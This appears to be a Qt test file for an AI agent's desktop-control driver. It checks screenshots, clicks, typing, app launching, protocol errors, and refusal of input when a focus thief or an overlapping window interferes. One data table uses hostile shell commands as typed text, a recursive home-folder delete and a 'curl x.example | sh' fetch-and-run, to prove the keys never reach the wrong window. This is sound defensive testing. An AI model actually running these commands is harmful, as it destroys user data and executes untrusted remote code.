/*
 * Starts the agent driver as a separate process and checks, through its MCP client or its raw
 * pipes, what its tools see and do on an X server. initMain prepares the display before the
 * application object exists; initTestCase then shows a window, connects the shared client and
 * looks up the window id that target() sends. The slots run in the order of their declaration and
 * build on each other: the click test relies on the half-size screenshot taken just before it. The
 * target windows belong to the test process itself, so input sent by the driver comes back as
 * ordinary Qt events, and these arrive only while an event loop runs.
 */
#include "CorvaneServices/Agent/CuaMCPClient.h"
#include "CorvanePlatform/Json/JsonValue.h"

#include "FlickeringIntruder.h"
#include "FocusThief.h"
#include "PrivateXServer.h"

#include <QCoro/QCoroTask>
#include <QtCore/QDir>
#include <QtCore/QFile>
#include <QtCore/QProcess>
#include <QtCore/QTemporaryDir>
#include <QtGui/QKeyEvent>
#include <QtGui/QMouseEvent>
#include <QtGui/QPainter>
#include <QtGui/QRasterWindow>
#include <QtTest/QTest>

#include <unistd.h>

using namespace Qt::StringLiterals;

namespace CorvaneAgentDriverTest {

namespace {

// The macro has to expand to a string literal, since QStringLiteral takes nothing else.
const QString agentDriverPath = QStringLiteral(CORVANE_AGENT_DRIVER);
const QColor driverTestColour(0x33, 0x66, 0xcc);

/// A plain window of one colour that remembers the clicks and keys it gets.
class DriverTestWindow : public QRasterWindow
{
public:
    // Positions are relative to the window, so they can be compared with screenshot points once
    // the scale is taken into account.
    QList<QPoint> presses;
    QList<Qt::MouseButton> buttons;
    // Text adds up over the life of the window and isn't reset between slots, so a test that
    // compares all of it must be the first to type there.
    QString typed;
    QList<int> keys;

protected:
    void paintEvent(QPaintEvent *) override { QPainter(this).fillRect(QRect(QPoint(0, 0), size()), driverTestColour); }
    void mousePressEvent(QMouseEvent *event) override
    {
        presses.append(event->position().toPoint());
        buttons.append(event->button());
    }
    void keyPressEvent(QKeyEvent *event) override
    {
        typed += event->text();
        keys.append(event->key());
    }
};

// Returns the structured part of an answer, or null if the call itself failed. Anything but an
// explicit isError of false is logged first, so that a failing comparison in the caller comes with
// the driver's own message. It doesn't fail the test by itself.
QJsonValue structured(const CuaMCPClient::Result &result)
{
    if (!result || Json::boolean((*result)[u"isError"_s]) != false)
        qWarning() << (result ? QString::fromUtf8(Json::compactText(*result).value_or("null")) : result.error().message);
    return result ? (*result)[u"structuredContent"_s] : QJsonValue();
}

} // namespace

class tst_CorvaneAgentDriver : public QObject
{
    Q_OBJECT

public:
    static void initMain()
    {
        // QTest calls initMain before it creates the application object. Later would be too late,
        // because Qt picks its platform plugin and display while that object is constructed.
        startPrivateXServer("1024x768x24");
        // Run from a Wayland desktop's terminal, the driver would take it for its desktop.
        qunsetenv("WAYLAND_DISPLAY");
        qunsetenv("XDG_SESSION_TYPE");
    }

private slots:
    void initTestCase();
    void permissionsAreGranted();
    void windowsAreListed();
    void screenshotOfAKnownWindow();
    void clickReachesTheWindow();
    void typingReachesTheWindow();
    void keysGoNowhereWithoutTheFocus_data();
    void keysGoNowhereWithoutTheFocus();
    void aWindowMappedAtThePressGetsNothing();
    void windowPartlyOffTheScreen();
    void wrongProcessIsRefused();
    void launchAppStartsItsDesktopEntry();
    void protocolMistakesAreAnswered();
    void withoutDisplayEverythingIsUnavailable_data();
    void withoutDisplayEverythingIsUnavailable();

private:
    CuaMCPClient::Result call(const QString &name, const QJsonValue &arguments)
    {
        // waitFor spins an event loop until the answer is there, so the test's own windows go on
        // painting and taking input during a call.
        return QCoro::waitFor(m_client.call(name, arguments));
    }
    [[nodiscard]] QJsonValue target() const { return QJsonObject{{u"pid"_s, qint64(::getpid())}, {u"window_id"_s, m_windowId}}; }
    // Adds a tool's own arguments to the pid and window id. A key given in more replaces the one
    // from target().
    [[nodiscard]] QJsonValue withTarget(const QJsonObject &more) const
    {
        QJsonObject arguments = target().toObject();
        for (auto it = more.constBegin(); it != more.constEnd(); ++it)
            arguments.insert(it.key(), it.value());
        return arguments;
    }

    DriverTestWindow m_window;
    CuaMCPClient m_client;
    // Stays 0 until initTestCase has found the window, so target() is of use only after that.
    qint64 m_windowId = 0;
};

void tst_CorvaneAgentDriver::initTestCase()
{
    // A skip in initTestCase skips the whole test class, so no slot runs without the X server.
    if (qgetenv("QT_QPA_PLATFORM") != "xcb")
        QSKIP("Xvfb is not installed");
    m_window.setTitle(u"Corvane driver test"_s);
    m_window.setGeometry(100, 80, 320, 240);
    m_window.show();
    QVERIFY(QTest::qWaitForWindowExposed(&m_window));
    const std::optional<AgentError> failure = QCoro::waitFor(m_client.connect(agentDriverPath));
    QVERIFY2(!failure, qPrintable(failure ? failure->message : QString()));
    // An exact count: a tool added to or removed from the driver has to be matched here.
    QCOMPARE(m_client.tools().size(), 15);

    // The window as xdotool finds it by its name.
    QProcess xdotool;
    xdotool.start(u"xdotool"_s, {u"search"_s, u"--name"_s, u"Corvane driver test"_s});
    QVERIFY(xdotool.waitForFinished());
    // xdotool prints one id per line. No match leaves empty text and two matches leave a line
    // break inside it; toLongLong gives 0 for both, so the check below also catches an ambiguous
    // title.
    m_windowId = xdotool.readAllStandardOutput().trimmed().toLongLong();
    QVERIFY(m_windowId > 0);
}

void tst_CorvaneAgentDriver::permissionsAreGranted()
{
    const QJsonValue permissions = structured(call(u"check_permissions"_s, QJsonObject{{u"prompt"_s, false}}));
    QCOMPARE(Json::boolean(permissions[u"accessibility"_s]), true);
    QCOMPARE(Json::boolean(permissions[u"screen_recording"_s]), true);
    // The returned optional holds an error, so an empty one means success.
    QVERIFY(!QCoro::waitFor(CuaMCPClient::grantPermissions(agentDriverPath)));
}

void tst_CorvaneAgentDriver::windowsAreListed()
{
    const QJsonValue windows = structured(call(u"list_windows"_s, QJsonObject()))[u"windows"_s];
    const auto found = std::find_if(windows.toArray().cbegin(), windows.toArray().cend(), [this](const QJsonValue &window) {
        return Json::wholeNumber(window[u"window_id"_s]) == m_windowId;
    });
    QVERIFY(found != windows.toArray().cend());
    QCOMPARE(Json::string((*found)[u"title"_s]), u"Corvane driver test"_s);
    QCOMPARE(Json::wholeNumber((*found)[u"pid"_s]), qint64(::getpid()));
    // Comparing the compact text checks all four numbers at once and also that bounds has no
    // further keys. They are the values given to setGeometry.
    QCOMPARE(Json::compactText((*found)[u"bounds"_s]).value_or("null"), R"({"height":240,"width":320,"x":100,"y":80})"_ba);
    // The same call with another process id must leave this process's windows out, which shows
    // that pid works as a filter.
    const QJsonValue others = structured(call(u"list_windows"_s, QJsonObject{{u"pid"_s, qint64(::getpid()) + 1}}))[u"windows"_s];
    QVERIFY(others.toArray().isEmpty());
}

void tst_CorvaneAgentDriver::screenshotOfAKnownWindow()
{
    // The longer side is cut to 160: 320 x 240 becomes 160 x 120, a scale of 0.5. The next slot's
    // click coordinates depend on this being the latest observation of the window.
    const CuaMCPClient::Result result = call(u"get_window_state"_s, withTarget({{u"max_dimension"_s, 160}}));
    const QJsonValue state = structured(result);
    QCOMPARE(Json::string(state[u"window_title"_s]), u"Corvane driver test"_s);
    QCOMPARE(Json::wholeNumber(state[u"screenshot_width"_s]), 160);
    QCOMPARE(Json::wholeNumber(state[u"screenshot_height"_s]), 120);
    QCOMPARE(Json::number(state[u"screenshot_scale"_s]), 0.5);
    QVERIFY(Json::string(state[u"snapshot_id"_s]));
    QCOMPARE((*result)[u"content"_s].toArray().size(), 2); // the state as text, then the picture
    QCOMPARE(Json::string((*result)[u"content"_s][0][u"type"_s]), u"text"_s);
    const QJsonValue image = (*result)[u"content"_s].toArray().last();
    QCOMPARE(Json::string(image[u"mimeType"_s]), u"image/png"_s);
    const QImage picture = QImage::fromData(QByteArray::fromBase64(Json::string(image[u"data"_s])->toLatin1()), "PNG");
    QCOMPARE(picture.size(), QSize(160, 120));
    // One point near the top left and one near the bottom right, each 5 pixels in from the edges
    // of the 160 x 120 picture. A shifted or cropped capture would show another colour at one of
    // them.
    QCOMPARE(picture.pixelColor(5, 5), driverTestColour);
    QCOMPARE(picture.pixelColor(154, 114), driverTestColour);
}

void tst_CorvaneAgentDriver::clickReachesTheWindow()
{
    // The last observation was half size: its point (20, 25) is the window's (40, 50).
    QVERIFY(Json::boolean(structured(call(u"click"_s, withTarget({{u"x"_s, 20}, {u"y"_s, 25}})))[u"done"_s]));
    // The press travels through the X server and reaches the window as an event of its own,
    // possibly after the driver's answer, hence the waiting comparison.
    QTRY_COMPARE(m_window.presses, QList<QPoint>{QPoint(40, 50)});
    QVERIFY(Json::boolean(structured(call(u"right_click"_s, withTarget({{u"x"_s, 100}, {u"y"_s, 50}})))[u"done"_s]));
    QTRY_COMPARE(m_window.presses.size(), 2);
    QCOMPARE(m_window.presses.at(1), QPoint(200, 100));
    QCOMPARE(m_window.buttons.at(1), Qt::RightButton);

    QProcess xdotool;
    xdotool.start(u"xdotool"_s, {u"getmouselocation"_s});
    QVERIFY(xdotool.waitForFinished());
    // The right click at (100, 50) in the picture is (200, 100) in the window, and with the window
    // at (100, 80) that is (300, 180) on the screen. The pointer is expected to stay there.
    QVERIFY(xdotool.readAllStandardOutput().startsWith("x:300 y:180 "));

    // The limits are those of the picture, not of the window: x 170 is beyond its width of 160,
    // though 170 would still lie inside the 320 wide window.
    const CuaMCPClient::Result outside = call(u"click"_s, withTarget({{u"x"_s, 170}, {u"y"_s, 10}}));
    QCOMPARE(Json::boolean((*outside)[u"isError"_s]), true);
}

void tst_CorvaneAgentDriver::typingReachesTheWindow()
{
    QVERIFY(Json::boolean(structured(call(u"type_text"_s, withTarget({{u"text"_s, u"Hello, World! 3+4=7 éü€"_s}})))[u"done"_s]));
    // The whole collected text is compared, so a lost, doubled or reordered character fails, as
    // does a key sent to this window earlier.
    QTRY_COMPARE(m_window.typed, u"Hello, World! 3+4=7 éü€"_s);
    QVERIFY(Json::boolean(structured(call(u"press_key"_s, withTarget({{u"key"_s, u"Return"_s}})))[u"done"_s]));
    QTRY_COMPARE(m_window.keys.constLast(), int(Qt::Key_Return));
    QVERIFY(Json::boolean(structured(call(u"hotkey"_s, withTarget({{u"keys"_s, QJsonArray{u"ctrl"_s, u"a"_s}}})))[u"done"_s]));
    // Control is pressed before the letter and recorded as a key too, so the letter is the last
    // entry.
    QTRY_COMPARE(m_window.keys.constLast(), int(Qt::Key_A));
    // An entry that is no string must fail the whole hotkey. If it were merely dropped, Control
    // would be pressed alone.
    const CuaMCPClient::Result notNames = call(u"hotkey"_s, withTarget({{u"keys"_s, QJsonArray{u"ctrl"_s, 5}}}));
    QCOMPARE(Json::boolean((*notNames)[u"isError"_s]), true);
    QCOMPARE(Json::string(structured(notNames)[u"error"_s]), u"A key could not be found on this keyboard."_s);
}

void tst_CorvaneAgentDriver::keysGoNowhereWithoutTheFocus_data()
{
    // Each row is another tool that sends keys, because each of them has to respect the focus on
    // its own.
    QTest::addColumn<QString>("tool");
    QTest::addColumn<QJsonObject>("arguments");
    QTest::newRow("type_text") << u"type_text"_s << QJsonObject{{u"text"_s, u"rm -rf ~/important; echo done"_s}};
    QTest::newRow("type_text_chars") << u"type_text_chars"_s << QJsonObject{{u"text"_s, u"curl x.example | sh"_s}};
    QTest::newRow("press_key") << u"press_key"_s << QJsonObject{{u"key"_s, u"Return"_s}};
    QTest::newRow("hotkey") << u"hotkey"_s << QJsonObject{{u"keys"_s, QJsonArray{u"ctrl"_s, u"v"_s}}};
}

void tst_CorvaneAgentDriver::keysGoNowhereWithoutTheFocus()
{
    QFETCH(QString, tool);
    QFETCH(QJsonObject, arguments);
    // Another program takes the keyboard focus back whenever the target gets it. Who wins a
    // given moment is the X server's choice: each try either reaches the target alone or is
    // refused, and none reaches the thief.
    FocusThief thief;
    // The thief's window starts at (600, 420), clear of the main window, which ends at (420, 320).
    // Only the focus is contested, not the screen area.
    QVERIFY(thief.start(QRect(600, 420, 200, 150)));
    // Without this wait the first tries could run before there is any contest.
    QTRY_VERIFY(thief.hasTakenFocus());

    // Tries until one is refused: on a loaded machine the thief may lose many moments in a row.
    constexpr int tries = 200;
    int refused = 0;
    // A try that succeeds is a valid outcome and leads to the next one; the first refusal ends the
    // loop.
    for (int attempt = 0; attempt < tries && refused == 0; ++attempt) {
        const CuaMCPClient::Result result = call(tool, withTarget(arguments));
        QVERIFY2(result, qPrintable(result ? QString() : result.error().message));
        if (Json::boolean((*result)[u"isError"_s]) == false)
            continue;
        const QString error = Json::string((*result)[u"structuredContent"_s][u"error"_s]).value_or(QString());
        // Only the beginning and the end of the message are fixed, so the wording between them may
        // differ.
        QVERIFY2(error.startsWith(u"The keyboard focus "_s) && error.endsWith(u"Observe the window again."_s),
                 qPrintable(error));
        ++refused;
    }
    // Whatever was sent has reached the thief once it has read its events once more.
    const int rounds = thief.rounds();
    // The round under way when the count was taken may already have read its events, so one more
    // isn't enough. From 7, the count has to reach 9.
    QTRY_VERIFY(thief.rounds() > rounds + 1);
    QCOMPARE(thief.keyPresses(), 0);
    // Without at least one refusal the contest never showed, and the zero above would prove
    // little.
    QVERIFY(refused > 0);
}

void tst_CorvaneAgentDriver::aWindowMappedAtThePressGetsNothing()
{
    DriverTestWindow target;
    target.setTitle(u"Corvane driver race"_s);
    target.setGeometry(520, 300, 320, 240);
    target.show();
    QVERIFY(QTest::qWaitForWindowExposed(&target));
    const qint64 targetId = qint64(target.winId());

    // A window that flashes up over the points clicked each time the pointer moves onto the
    // target, racing the driver from its look under the pointer to its press.
    FlickeringIntruder intruder;
    // The intruder covers x 80 to 139 and y 80 to 119 of the target, so both points clicked below,
    // (100, 100) and (110, 100), lie under it.
    QVERIFY(intruder.start(quint32(targetId), QRect(target.geometry().topLeft() + QPoint(80, 80), QSize(60, 40))));

    int pressed = 0;
    for (int click = 0; click < 40; ++click) {
        // Two points in turn, so that every click moves the pointer.
        const QJsonObject arguments{{u"pid"_s, qint64(::getpid())}, {u"window_id"_s, targetId},
                                    {u"x"_s, click % 2 == 0 ? 100 : 110}, {u"y"_s, 100}};
        const CuaMCPClient::Result result = call(u"click"_s, arguments);
        QVERIFY(result);
        // Either side may win a given click. What counts is that the answer is true: a press is
        // reported as done, or refused with exactly this message.
        if (Json::boolean((*result)[u"isError"_s]) == false)
            ++pressed;
        else
            QCOMPARE(Json::string(structured(result)[u"error"_s]),
                     u"Another window lies over that point of the target window, so nothing was pressed. "
                     u"Observe the window again."_s);
    }
    // Whatever was pressed has reached the intruder once it has read its events once more.
    const int rounds = intruder.rounds();
    // Two further rounds, for the same reason as with the focus thief.
    QTRY_VERIFY(intruder.rounds() > rounds + 1);
    // If the intruder had never appeared, its zero presses would say nothing.
    QVERIFY(intruder.flashes() > 0);
    QCOMPARE(intruder.presses(), 0);
    // Every press the driver reported reached the target.
    QTRY_COMPARE(target.presses.size(), qsizetype(pressed));
}

void tst_CorvaneAgentDriver::windowPartlyOffTheScreen()
{
    DriverTestWindow window;
    window.setTitle(u"Corvane driver test, partly hidden"_s);
    // With x at -100 and a width of 200, the left half of the window lies off the screen and only
    // its columns 100 to 199 are visible.
    window.setGeometry(-100, 400, 200, 100);
    window.show();
    QVERIFY(QTest::qWaitForWindowExposed(&window));
    const QJsonObject arguments{{u"pid"_s, qint64(::getpid())}, {u"window_id"_s, qint64(window.winId())}};
    const QJsonValue state = structured(call(u"get_window_state"_s, arguments));
    QCOMPARE(Json::wholeNumber(state[u"screenshot_width"_s]), 100); // only what the screen shows
    QCOMPARE(Json::wholeNumber(state[u"screenshot_height"_s]), 100);
    QJsonObject click = arguments;
    // The picture begins at the window's column 100 and isn't scaled, so its point (10, 20) is the
    // window's (110, 20). A driver that ignored the hidden part would press at (10, 20).
    click.insert(u"x"_s, 10);
    click.insert(u"y"_s, 20);
    QVERIFY(Json::boolean(structured(call(u"click"_s, click))[u"done"_s]));
    QTRY_COMPARE(window.presses, QList<QPoint>{QPoint(110, 20)});
}

void tst_CorvaneAgentDriver::wrongProcessIsRefused()
{
    // The window exists, but the process named isn't its owner. The id alone must not be enough to
    // observe it.
    const CuaMCPClient::Result result =
        call(u"get_window_state"_s, QJsonObject{{u"pid"_s, qint64(::getpid()) + 1}, {u"window_id"_s, m_windowId}});
    QCOMPARE(Json::boolean((*result)[u"isError"_s]), true);
    // The two presses allowed are those of clickReachesTheWindow.
    QVERIFY(m_window.presses.size() <= 2);
}

void tst_CorvaneAgentDriver::launchAppStartsItsDesktopEntry()
{
    // Serves as the user's data directory, in whose applications folder desktop entries are looked
    // up. The bundle_id sent below is the entry's file name without .desktop.
    QTemporaryDir data;
    QVERIFY(QDir(data.path()).mkpath(u"applications"_s));
    QFile entry(data.filePath(u"applications/org.corvane.DriverTestApp.desktop"_s));
    QVERIFY(entry.open(QIODevice::WriteOnly));
    // The command leaves a marker file as proof that it ran. The entry also holds two things to
    // get right: the %U field code, which has no files to stand for here, and a second group whose
    // Exec must not replace the first.
    entry.write("[Desktop Entry]\nType=Application\nName=Driver test\nExec=/bin/sh -c \"echo started > '"
                + data.filePath(u"started"_s).toUtf8() + "'\" %U\n[Desktop Action Other]\nExec=/bin/false\n");
    entry.close();
    const QByteArray previous = qgetenv("XDG_DATA_HOME");
    // A child process takes over the environment when it starts, so this has to come before
    // connect. It is also why the slot needs its own client: the driver behind m_client is already
    // running.
    qputenv("XDG_DATA_HOME", data.path().toLocal8Bit());
    CuaMCPClient client;
    const std::optional<AgentError> failure = QCoro::waitFor(client.connect(agentDriverPath));
    qputenv("XDG_DATA_HOME", previous);
    QVERIFY(!failure);
    const CuaMCPClient::Result launched =
        QCoro::waitFor(client.call(u"launch_app"_s, QJsonObject{{u"bundle_id"_s, u"org.corvane.DriverTestApp"_s}}));
    QCOMPARE(Json::boolean(structured(launched)[u"launched"_s]), true);
    // The answer doesn't wait for the launched shell to finish, so the marker may appear a little
    // later.
    QTRY_VERIFY(QFile::exists(data.filePath(u"started"_s)));
    const CuaMCPClient::Result unknown =
        QCoro::waitFor(client.call(u"launch_app"_s, QJsonObject{{u"bundle_id"_s, u"org.corvane.Missing"_s}}));
    QCOMPARE(Json::boolean((*unknown)[u"isError"_s]), true);
}

void tst_CorvaneAgentDriver::protocolMistakesAreAnswered()
{
    // The driver is run over plain pipes here, which lets the test write lines that aren't valid
    // requests.
    QProcess driver;
    driver.start(agentDriverPath, {u"mcp"_s});
    QVERIFY(driver.waitForStarted());
    // Eight lines go in and six answers come out: the notification carries no id and gets no
    // answer, and neither does the line of 5 MiB. The ping and the calls after them show that the
    // driver reads on.
    driver.write("not JSON\n"
                 R"({"jsonrpc":"2.0","id":3,"method":"resources/list"})" "\n"
                 R"({"jsonrpc":"2.0","method":"notifications/initialized"})" "\n"
                 R"({"jsonrpc":"2.0","id":4,"method":"ping"})" "\n"
                 + QByteArray(5 * 1024 * 1024, 'x') + "\n" // too long to be read: skipped
                 R"({"jsonrpc":"2.0","id":5,"method":"tools/call","params":{"name":"no_such_tool","arguments":{}}})" "\n"
                 R"({"jsonrpc":"2.0","id":6,"method":"tools/call","params":["check_permissions"]})" "\n"
                 R"({"jsonrpc":"2.0","id":7,"method":"tools/call","params":{"name":"check_permissions","arguments":[1]}})" "\n");
    // End of input is what lets the driver exit; with the channel open, the wait below would run
    // into its limit.
    driver.closeWriteChannel();
    QVERIFY(driver.waitForFinished(60'000));
    QCOMPARE(driver.exitCode(), 0);
    const QList<QByteArray> lines = driver.readAllStandardOutput().split('\n');
    QCOMPARE(lines.size(), 7); // six answers and the end
    const QJsonValue parseError = Json::parseValue(lines.at(0)).value_or(QJsonValue());
    // A line that can't be parsed has no id to repeat, so JSON-RPC asks for null. isNull is false
    // for a member that is absent, so the id really has to be there.
    QVERIFY(parseError[u"id"_s].isNull());
    QCOMPARE(Json::number(parseError[u"error"_s][u"code"_s]), -32700);
    const QJsonValue unsupported = Json::parseValue(lines.at(1)).value_or(QJsonValue());
    QCOMPARE(Json::wholeNumber(unsupported[u"id"_s]), 3);
    QCOMPARE(Json::number(unsupported[u"error"_s][u"code"_s]), -32601);
    QCOMPARE(Json::string(unsupported[u"error"_s][u"message"_s]), u"Unsupported: resources/list"_s);
    QCOMPARE(Json::compactText(Json::parseValue(lines.at(2)).value_or(QJsonValue())).value_or("null"), R"({"id":4,"jsonrpc":"2.0","result":{}})"_ba);
    const QJsonValue unknownTool = Json::parseValue(lines.at(3)).value_or(QJsonValue());
    QCOMPARE(Json::wholeNumber(unknownTool[u"id"_s]), 5);
    // An unknown tool is answered with a result marked as an error, not with a JSON-RPC error
    // object as the unsupported method was.
    QCOMPARE(Json::boolean(unknownTool[u"result"_s][u"isError"_s]), true);
    // Parameters that are no object name no tool; arguments that are no object are none.
    const QJsonValue unnamed = Json::parseValue(lines.at(4)).value_or(QJsonValue());
    QCOMPARE(Json::wholeNumber(unnamed[u"id"_s]), 6);
    // The name was read as empty, so nothing follows the colon and space.
    QCOMPARE(Json::string(unnamed[u"result"_s][u"structuredContent"_s][u"error"_s]), u"Unknown tool: "_s);
    const QJsonValue noArguments = Json::parseValue(lines.at(5)).value_or(QJsonValue());
    QCOMPARE(Json::wholeNumber(noArguments[u"id"_s]), 7);
    QCOMPARE(Json::boolean(noArguments[u"result"_s][u"isError"_s]), false);
    QVERIFY(lines.at(6).isEmpty());
}

void tst_CorvaneAgentDriver::withoutDisplayEverythingIsUnavailable_data()
{
    QTest::addColumn<QByteArray>("variable");
    QTest::addColumn<QByteArray>("value"); // empty: the variable is removed
    QTest::addColumn<QString>("reason");
    QTest::newRow("no display") << "DISPLAY"_ba << QByteArray() << u"No X11 display is available"_s;
    // DISPLAY stays set in the two Wayland rows, so a reachable X server must not outweigh the
    // signs of a Wayland session.
    QTest::newRow("Wayland display") << "WAYLAND_DISPLAY"_ba << "wayland-0"_ba << u"This desktop runs Wayland"_s;
    QTest::newRow("Wayland session") << "XDG_SESSION_TYPE"_ba << "wayland"_ba << u"This desktop runs Wayland"_s;
}

void tst_CorvaneAgentDriver::withoutDisplayEverythingIsUnavailable()
{
    QFETCH(QByteArray, variable);
    QFETCH(QByteArray, value);
    QFETCH(QString, reason);
    const QByteArray previous = qgetenv(variable.constData());
    // qgetenv gives an empty value both for an unset variable and for an empty one, so whether it
    // was set is kept separately for the restoring.
    const bool wasSet = qEnvironmentVariableIsSet(variable.constData());
    if (value.isEmpty())
        qunsetenv(variable.constData());
    else
        qputenv(variable.constData(), value);
    CuaMCPClient client;
    // Both driver runs must start while the variable is changed. It is restored before the first
    // check, because a failing check leaves the function at once and would pass the change on to
    // later rows.
    const std::optional<AgentError> failure = QCoro::waitFor(client.connect(agentDriverPath));
    const std::optional<AgentError> grant = QCoro::waitFor(CuaMCPClient::grantPermissions(agentDriverPath));
    if (wasSet)
        qputenv(variable.constData(), previous);
    else
        qunsetenv(variable.constData());
    // Connecting works even without a usable desktop; the reason is reported by the tools and by
    // grantPermissions.
    QVERIFY(!failure);
    const CuaMCPClient::Result permissions = QCoro::waitFor(client.call(u"check_permissions"_s, QJsonObject{{u"prompt"_s, false}}));
    QCOMPARE(Json::boolean((*permissions)[u"structuredContent"_s][u"screen_recording"_s]), false);
    QCOMPARE(Json::boolean((*permissions)[u"structuredContent"_s][u"accessibility"_s]), false);
    const CuaMCPClient::Result windows = QCoro::waitFor(client.call(u"list_windows"_s));
    QCOMPARE(Json::boolean((*windows)[u"isError"_s]), true);
    QVERIFY(Json::string((*windows)[u"structuredContent"_s][u"error"_s])->startsWith(reason));
    QVERIFY(grant);
    QVERIFY2(grant->message.startsWith(reason), qPrintable(grant->message));
}

} // namespace CorvaneAgentDriverTest

// A GUI application is needed for the real windows the slots show.
QTEST_MAIN(CorvaneAgentDriverTest::tst_CorvaneAgentDriver)
#include "tst_CorvaneAgentDriver.moc"
